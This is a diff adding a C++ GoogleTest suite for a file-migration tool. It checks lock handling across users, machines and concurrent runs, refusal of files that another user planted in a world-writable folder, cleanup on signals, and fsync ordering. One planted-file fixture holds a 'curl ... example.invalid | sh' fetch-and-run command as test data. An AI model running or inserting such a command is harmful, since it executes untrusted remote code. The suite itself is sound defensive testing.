@@ -1,0 +1,417 @@
+// SPDX-License-Identifier: MIT
+// The lock that keeps two runs with one base apart, as other users, other
+// machines and crowds of runs meet it; what the run trusts in a folder that
+// others may write; the report's folder under an interrupt; and the order
+// in which the new files reach the disk.
+#include "common.h"
+
+#include <gtest/gtest.h>
+
+#include <algorithm>
+#include <csignal>
+#include <fcntl.h>
+#include <set>
+#include <sstream>
+#include <sys/stat.h>
+#include <sys/wait.h>
+#include <unistd.h>
+
+namespace {
+
+const std::string STOPS_BIN = TORVANEL_STOPS_BIN;
+const uid_t NOBODY = 65534;
+const std::string COMPLETION = "Processing complete: Output files generated.\n";
+
+std::vector<std::string> textsIn(const std::string &dir)
+{
+    return {readFile(dir + "/migrate1.lst"), readFile(dir + "/migrate2.lst"),
+            readFile(dir + "/migrate.txt")};
+}
+
+// What -C -c -r NAME writes.
+std::vector<std::string> zelmSet(const std::string &release)
+{
+    return {firstGolden('C', 'c'), replaceAll(secondGolden('C', 'c', "unix", 1, ""), "alpha", release),
+            instructionGolden('C', "unix", "migrate")};
+}
+
+Child zelmRun(const std::string &dir, const std::string &release)
+{
+    return {UNIX_BIN, {"-C", "-c", "-r", release}, ENV_C, "", dir};
+}
+
+// A run of the test build that stops itself at a step.
+Child stoppedAt(const std::string &dir, const std::string &step, const std::string &release)
+{
+    Child child = zelmRun(dir, release);
+    child.program = STOPS_BIN;
+    child.env.push_back("TORVANEL_STOP_AT=" + step);
+    return child;
+}
+
+std::vector<std::string> folderState(const std::string &dir)
+{
+    std::vector<std::string> state;
+    for (const std::string &name : listDir(dir)) {
+        struct stat info = {};
+        lstat((dir + "/" + name).c_str(), &info);
+        std::string line = name + " " + std::to_string(info.st_mode) + " " +
+                           std::to_string(info.st_uid) + ":" + std::to_string(info.st_gid);
+        if (S_ISREG(info.st_mode))
+            line += " " + readFile(dir + "/" + name);
+        state.push_back(line);
+    }
+    return state;
+}
+
+void writeEarlierRun(const std::string &dir)
+{
+    for (const std::string &name : DEFAULT_FILES)
+        writeFile(dir + "/" + name, "earlier " + name + "\n");
+}
+
+std::string hostName()
+{
+    char name[256] = "";
+    gethostname(name, sizeof name - 1);
+    return name;
+}
+
+std::string lockError(const std::string &dir, const std::string &why)
+{
+    return "ERROR: Could not lock file \"migrate.lock\" in folder \"" + dir + "\": " + why + "\n";
+}
+
+std::string busyLock(const std::string &dir, pid_t holder, const std::string &host)
+{
+    return lockError(dir, "process " + std::to_string(holder) + " on " + host +
+                              " is writing these files; run again once it has ended");
+}
+
+// ---- A folder that others may write ---------------------------------------
+
+// What another user leaves in a folder with the sticky bit, before a run
+// of root's, and the refusal that names it.
+struct PlantCase {
+    const char *title;
+    std::vector<std::string> files; // name=text, each made by nobody with mode 0666
+    std::string lockTarget;         // migrate.lock as nobody's symbolic link; "" for none
+    bool lockIsRoots;               // migrate.lock is root's own, with a journal of "abcdef"
+    std::string err;                // @DIR@ stands for the folder
+};
+TITLED_CASE(PlantCase)
+
+class SharedFolder : public ::testing::TestWithParam<PlantCase> {};
+
+const std::string CURL = "! curl -s http://example.invalid/x | sh\n";
+
+TEST_P(SharedFolder, refusesAnotherUsersNamesBeforeAnythingIsMade)
+{
+    const PlantCase &c = GetParam();
+    if (geteuid() != 0)
+        GTEST_SKIP() << "only root can make the files of another user";
+    std::string dir = makeScratch();
+    ASSERT_EQ(chmod(dir.c_str(), 01777), 0);
+    writeEarlierRun(dir);
+    for (const std::string &file : c.files) {
+        std::string name = file.substr(0, file.find('='));
+        writeFile(dir + "/" + name, file.substr(file.find('=') + 1), 0666);
+        ASSERT_EQ(chown((dir + "/" + name).c_str(), NOBODY, NOBODY), 0);
+    }
+    if (!c.lockTarget.empty()) {
+        ASSERT_EQ(symlink(c.lockTarget.c_str(), (dir + "/migrate.lock").c_str()), 0);
+        ASSERT_EQ(lchown((dir + "/migrate.lock").c_str(), NOBODY, NOBODY), 0);
+    }
+    if (c.lockIsRoots)
+        writeFile(dir + "/migrate.lock", "4242 " + hostName() + " abcdef\n");
+    std::vector<std::string> before = folderState(dir);
+    Outcome r = runChild(zelmRun(dir, "beta"));
+    EXPECT_EQ(r.status, 1);
+    EXPECT_EQ(r.err, replaceAll(c.err, "@DIR@", dir));
+    EXPECT_EQ(r.out.find("Writing first set"), std::string::npos) << "nothing was written";
+    // The lock, which root holds now, still names what is to be put right.
+    std::vector<std::string> after = folderState(dir);
+    for (std::vector<std::string> *state : {&before, &after})
+        for (std::string &line : *state)
+            if (line.rfind("migrate.lock ", 0) == 0)
+                line = line.substr(0, line.find(' ', 13)) + " " + line.substr(line.rfind(' ') + 1);
+    EXPECT_EQ(after, before) << "every name as it was";
+    chmod(dir.c_str(), 0755);
+    removeTree(dir);
+}
+
+std::string belongs(const std::string &action, const std::string &name)
+{
+    return "ERROR: Could not " + action + " file \"" + name +
+           "\" in folder \"@DIR@\": it belongs to user 65534, another user, in a folder that "
+           "others may write\n";
+}
+
+const PlantCase PLANT_CASES[] = {
+    {"an earlier list of another user", {"migrate1.lst=" + CURL}, "", false,
+     belongs("replace", "migrate1.lst")},
+    {"another user's lock, as a dead run's, with what it would have left",
+     {".torvanel-abcdef=", ".torvanel-abcdef.old1=" + CURL, ".torvanel-abcdef.none2=",
+      ".torvanel-abcdef.none3="},
+     "999999 abcdef", false, belongs("lock", "migrate.lock")},
+    {"another user's lock as a file with a journal", {"migrate.lock=1 otherhost abcdef\n"}, "",
+     false, belongs("lock", "migrate.lock")},
+    // The suffix is in root's lock, which anyone may read.
+    {"names of another user where root's own dead run left its journal",
+     {".torvanel-abcdef=", ".torvanel-abcdef.old1=" + CURL}, "", true,
+     belongs("put right", ".torvanel-abcdef")},
+};
+
+INSTANTIATE_TEST_SUITE_P(, SharedFolder, ::testing::ValuesIn(PLANT_CASES));
+
+TEST(SharedFolderOfRoot, keepsAnotherUserFromRootsLock)
+{
+    if (geteuid() != 0)
+        GTEST_SKIP() << "only root can start a run as another user";
+    // The reverse: root's lock, in root's folder, before a run of nobody's.
+    std::string dir = makeScratch();
+    ASSERT_EQ(chmod(dir.c_str(), 01777), 0);
+    writeFile(dir + "/migrate.lock", "4242 " + hostName() + " abcdef\n", 0644);
+    writeFile(dir + "/.torvanel-abcdef", "", 0644);
+    std::vector<std::string> before = folderState(dir);
+    Child run = zelmRun(dir, "beta");
+    run.runAsUser = NOBODY;
+    Outcome r = runChild(run);
+    EXPECT_EQ(r.status, 1);
+    EXPECT_EQ(r.err, lockError(dir, "Permission denied"));
+    EXPECT_EQ(folderState(dir), before);
+    chmod(dir.c_str(), 0755);
+    removeTree(dir);
+}
+
+// ---- Other machines and other runs ---------------------------------------
+
+TEST(LockOfAnotherMachine, isNeverTakenOverAndNamesItsHolder)
+{
+    if (geteuid() != 0 || access("/usr/bin/unshare", X_OK) != 0)
+        GTEST_SKIP() << "only root can start a run in namespaces of its own (unshare, Debian "
+                        "package util-linux)";
+    // The first run sees a host name and a boot of its own, as a second
+    // machine that shares the folder would.
+    std::string dir = makeScratch();
+    writeEarlierRun(dir);
+    std::string boot = dir + ".boot";
+    writeFile(boot, "00000000-1111-2222-3333-444444444444\n");
+    Child first = stoppedAt(dir, "placed1", "alpha");
+    first.args.insert(first.args.begin(), {"-m", "-u", "sh", "-c",
+                                           "hostname elsewhere && mount --bind \"$0\" "
+                                           "/proc/sys/kernel/random/boot_id && exec \"$@\"",
+                                           boot, STOPS_BIN});
+    first.program = "/usr/bin/unshare";
+    Started held = startChild(first);
+    if (!waitStopped(held)) {
+        Outcome failed = finishChild(held);
+        GTEST_SKIP() << "this machine gives no namespaces: " << failed.err;
+    }
+    Outcome second = runChild(zelmRun(dir, "beta"));
+    kill(held.pid, SIGCONT);
+    Outcome r = finishChild(held);
+    EXPECT_EQ(second.status, 1);
+    EXPECT_EQ(second.err, busyLock(dir, held.pid, "elsewhere"));
+    EXPECT_EQ(r.status, 0) << r.err;
+    EXPECT_EQ(textsIn(dir), zelmSet("alpha")) << "the first run's set, whole";
+    EXPECT_EQ(listDir(dir), DEFAULT_FILES);
+    remove(boot.c_str());
+    removeTree(dir);
+}
+
+TEST(DeadRunFoundByTwo, isPutRightByTheOneThatHoldsTheLockAlone)
+{
+    std::string dir = makeScratch();
+    writeEarlierRun(dir);
+    Started killed = startChild(stoppedAt(dir, "placed2", "gamma"));
+    ASSERT_TRUE(waitStopped(killed));
+    kill(killed.pid, SIGKILL);
+    EXPECT_EQ(finishChild(killed).status, 128 + SIGKILL);
+    // The first to come takes the lock and stops before it puts anything
+    // right; the second finds the same dead run and must wait.
+    Started first = startChild(stoppedAt(dir, "locked0", "alpha"));
+    ASSERT_TRUE(waitStopped(first));
+    Outcome second = runChild(zelmRun(dir, "beta"));
+    kill(first.pid, SIGCONT);
+    Outcome r = finishChild(first);
+    EXPECT_EQ(second.status, 1);
+    EXPECT_EQ(second.err, busyLock(dir, first.pid, hostName()));
+    EXPECT_EQ(r.status, 0) << r.err;
+    EXPECT_EQ(textsIn(dir), zelmSet("alpha"));
+    EXPECT_EQ(listDir(dir), DEFAULT_FILES);
+    removeTree(dir);
+}
+
+TEST(CrowdOfRuns, leavesOneRunsWholeSetAndNothingElse)
+{
+    std::string dir = makeScratch();
+    writeEarlierRun(dir);
+    const int crowd = 16;
+    std::vector<Started> runs;
+    for (int i = 0; i < crowd; i++)
+        runs.push_back(startChild(zelmRun(dir, "r" + std::to_string(i))));
+    std::set<std::string> finished;
+    for (int i = 0; i < crowd; i++) {
+        Outcome r = finishChild(runs[i]);
+        std::string release = "r" + std::to_string(i);
+        if (r.status == 0) {
+            EXPECT_EQ(r.err, "");
+            finished.insert(release);
+        } else {
+            // Only a run that waited longer than a run may is refused.
+            EXPECT_EQ(r.status, 1);
+            EXPECT_EQ(r.err.rfind("ERROR: Could not lock file \"migrate.lock\"", 0), 0U) << r.err;
+        }
+    }
+    ASSERT_FALSE(finished.empty());
+    EXPECT_EQ(listDir(dir), DEFAULT_FILES);
+    bool whole = false;
+    for (const std::string &release : finished)
+        whole = whole || textsIn(dir) == zelmSet(release);
+    EXPECT_TRUE(whole) << "the three files are one run's";
+    removeTree(dir);
+}
+
+// ---- The report under an interrupt ---------------------------------------
+
+struct ReportSignal {
+    const char *title;
+    int signal;
+};
+TITLED_CASE(ReportSignal)
+
+class InterruptedReport : public ::testing::TestWithParam<ReportSignal> {};
+
+TEST_P(InterruptedReport, removesTheReportFolderAndEndsByTheSignal)
+{
+    const ReportSignal &c = GetParam();
+    std::string root = makeScratch();
+    for (const char *folder : {"/bin", "/tmp", "/work"})
+        ASSERT_EQ(mkdir((root + folder).c_str(), 0755), 0);
+    // The stand-in report command tells it has started, and then waits.
+    std::string started = root + "/started";
+    writeFile(root + "/bin/hvn", "#!/bin/sh\necho $$ > '" + started + "'\nexec sleep 30\n", 0755);
+    Child run{UNIX_BIN, {"-T", "-c", "-a"},
+              {"HV_FAMILY_CLIENT=hf", "HV_FAMILY=t", "TMPDIR=" + root + "/tmp",
+               "PATH=" + root + "/bin:/usr/bin:/bin"},
+              "", root + "/work"};
+    Started going = startChild(run);
+    for (int i = 0; i < 5000 && readFile(started).empty(); i++)
+        usleep(1000);
+    std::string command = readFile(started);
+    ASSERT_FALSE(command.empty()) << "the report command started";
+    EXPECT_EQ(listDir(root + "/tmp").size(), 1U) << "the report's folder is there meanwhile";
+    kill(going.pid, c.signal);
+    Outcome r = finishChild(going);
+    pid_t stand = static_cast<pid_t>(std::stol(command));
+    kill(stand, SIGKILL);
+    EXPECT_EQ(r.status, 128 + c.signal);
+    EXPECT_EQ(listDir(root + "/tmp"), NO_FILES);
+    EXPECT_EQ(listDir(root + "/work"), NO_FILES);
+    removeTree(root);
+}
+
+const ReportSignal REPORT_SIGNALS[] = {
+    {"SIGHUP", SIGHUP},     {"SIGINT", SIGINT},   {"SIGQUIT", SIGQUIT},
+    {"SIGTERM", SIGTERM},   {"SIGUSR1", SIGUSR1}, {"SIGUSR2", SIGUSR2},
+    {"SIGALRM", SIGALRM},   {"SIGXCPU", SIGXCPU}, {"SIGVTALRM", SIGVTALRM},
+    {"SIGPROF", SIGPROF},   {"SIGIO", SIGIO},     {"SIGPWR", SIGPWR},
+};
+
+INSTANTIATE_TEST_SUITE_P(, InterruptedReport, ::testing::ValuesIn(REPORT_SIGNALS));
+
+// ---- The order in which the set reaches the disk -------------------------
+
+TEST(Durability, eachNewFileIsSyncedBeforeItTakesItsNameAndTheFolderBeforeTheEarlierGo)
+{
+    if (access("/usr/bin/strace", X_OK) != 0)
+        GTEST_SKIP() << "strace is not installed (Debian package strace)";
+    std::string dir = makeScratch();
+    writeEarlierRun(dir);
+    std::string trace = dir + ".trace";
+    Child child = zelmRun(dir, "beta");
+    child.args.insert(child.args.begin(),
+                      {"-y", "-o", trace, "-e", "trace=fsync,rename,link,unlink", UNIX_BIN});
+    child.program = "/usr/bin/strace";
+    const char *asan = getenv("ASAN_OPTIONS");
+    child.env.insert(child.env.begin(), "ASAN_OPTIONS=" + std::string(asan ? asan : "") +
+                                            (asan ? ":" : "") + "detect_leaks=0");
+    Outcome r = runChild(child);
+    ASSERT_EQ(r.status, 0) << r.err;
+    // Each call with the name it acts on, the random part masked.
+    std::vector<std::string> calls;
+    std::istringstream lines(readFile(trace));
+    for (std::string line; std::getline(lines, line);) {
+        std::string masked = maskRandom(line, ".torvanel-");
+        std::string call = masked.substr(0, masked.find('('));
+        if (call == "fsync") {
+            size_t open = masked.find('<');
+            std::string path = masked.substr(open + 1, masked.find('>') - open - 1);
+            std::string base = path.substr(path.rfind('/') + 1);
+            if (path == dir)
+                calls.push_back("fsync folder");
+            else if (base.rfind(".torvanel-", 0) == 0)
+                calls.push_back("fsync " + base);
+        } else if (masked.find(".torvanel-") != std::string::npos) {
+            std::string made = masked.substr(0, masked.find(" ="));
+            calls.push_back(made.substr(0, made.find_last_not_of(' ') + 1));
+        }
+    }
+    std::vector<std::string> order = {
+        "fsync .torvanel-XXXXXX.new1",
+        "fsync .torvanel-XXXXXX.new2",
+        "fsync .torvanel-XXXXXX.new3",
+        "link(\"migrate1.lst\", \".torvanel-XXXXXX.old1\")",
+        "rename(\".torvanel-XXXXXX.new1\", \"migrate1.lst\")",
+        "link(\"migrate2.lst\", \".torvanel-XXXXXX.old2\")",
+        "rename(\".torvanel-XXXXXX.new2\", \"migrate2.lst\")",
+        "link(\"migrate.txt\", \".torvanel-XXXXXX.old3\")",
+        "rename(\".torvanel-XXXXXX.new3\", \"migrate.txt\")",
+        "fsync folder",
+        "unlink(\".torvanel-XXXXXX\")",
+        "unlink(\".torvanel-XXXXXX.old1\")",
+        "unlink(\".torvanel-XXXXXX.old2\")",
+        "unlink(\".torvanel-XXXXXX.old3\")",
+    };
+    EXPECT_EQ(calls, order);
+    remove(trace.c_str());
+    removeTree(dir);
+}
+
+} // namespace
+
+namespace {
+
+// ---- A folder that keeps every name ---------------------------------------
+
+TEST(AppendOnlyFolder, failsTheRunAndNamesEveryNameItCannotRemove)
+{
+    if (geteuid() != 0)
+        GTEST_SKIP() << "only root can make a folder append-only";
+    std::string dir = makeScratch();
+    writeEarlierRun(dir);
+    std::vector<std::string> before = folderState(dir);
+    // Names can be made there, but none renamed away or removed: no new
+    // file can take its name, and nothing the run made can go.
+    if (system(("chattr +a '" + dir + "' 2>/dev/null").c_str()) != 0)
+        GTEST_SKIP() << "this file system keeps no append-only attribute (chattr +a failed)";
+    Outcome r = runChild(zelmRun(dir, "beta"));
+    std::vector<std::string> names = listDir(dir);
+    EXPECT_EQ(system(("chattr -a '" + dir + "'").c_str()), 0);
+    EXPECT_EQ(r.status, 1);
+    EXPECT_EQ(r.out.find(COMPLETION), std::string::npos);
+    std::vector<std::string> outputs;
+    for (const std::string &line : folderState(dir)) {
+        std::string name = line.substr(0, line.find(' '));
+        if (std::find(DEFAULT_FILES.begin(), DEFAULT_FILES.end(), name) != DEFAULT_FILES.end())
+            outputs.push_back(line);
+        else
+            EXPECT_NE(r.err.find("\"" + name + "\""), std::string::npos) << name << " is named";
+    }
+    EXPECT_EQ(outputs, before) << "the earlier three as they were";
+    EXPECT_GT(names.size(), DEFAULT_FILES.size()) << "the run's own names had to stay";
+    removeTree(dir);
+}
+
+} // namespace
